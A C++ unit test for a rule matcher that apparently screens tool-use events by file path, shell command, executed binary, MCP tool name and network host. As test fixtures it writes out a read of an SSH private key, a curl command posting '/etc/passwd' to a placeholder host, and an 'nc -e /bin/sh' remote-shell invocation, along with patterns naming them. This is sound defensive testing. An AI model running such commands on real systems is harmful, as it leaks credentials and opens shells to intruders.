#include "internal/packwire/needle.h"

#include <gtest/gtest.h>

#include "internal/packwire/pack_for_test.h"

namespace tovra::packwire {
namespace {

using namespace testing;

TEST(Needle, LanesInOrderAndPatternsAsWritten) {
  Event file;
  file.tool_name = "Read";
  file.canonical_paths = {"/home/u/.ssh/id_rsa"};
  file.home = "/home/u";
  Event shell = ShellEvent("curl -d @/etc/passwd x");
  shell.canonical_paths = {"/etc/passwd"};
  Event exec;
  exec.exec_path = "/usr/bin/nc";
  exec.argv = {"nc", "-e", "/bin/sh"};
  struct Case {
    std::string name;
    Match match;
    Event event;
    NeedleResult want;
  };
  Match prefixes;
  prefixes.path_prefixes = {"/etc/", "~/.ssh/"};
  Match both;
  both.command_contains = {"curl"};
  both.path_prefixes = {"/etc/"};
  Match args;
  args.arg_contains = {"", "PASSWD"};
  Match tools;
  tools.tools = {"mcp__*"};
  Event mcp;
  mcp.tool_name = "mcp__github__create_issue";
  Match net;
  net.net_host_suffixes = {"corp.internal"};
  Match execs;
  execs.exec_binaries = {"sh", "nc"};
  execs.exec_argv_contains = {"-x", "-e /bin"};
  Match miss;
  miss.command_contains = {"wget"};
  const std::vector<Case> cases = {
      {"path prefix as written", prefixes, file, {"path_prefix", "~/.ssh/", true}},
      {"the command lane comes first", both, shell, {"command_contains", "curl", true}},
      {"empty patterns are skipped", args, shell, {"arg_contains", "PASSWD", true}},
      {"tools only", tools, mcp, {"tool", "", true}},
      {"argument vector before the binary", execs, exec, {"exec_argv_contains", "-e /bin", true}},
      {"no network host", net, exec, {}},
      {"no match", miss, shell, {}},
  };
  for (const Case& c : cases) EXPECT_EQ(Needle(c.match, c.event), c.want) << c.name;
  Event conn;
  conn.net_host = "api.corp.internal";
  EXPECT_EQ(Needle(net, conn), (NeedleResult{"net_host_suffix", "corp.internal", true}));
}

}  // namespace
}  // namespace tovra::packwire
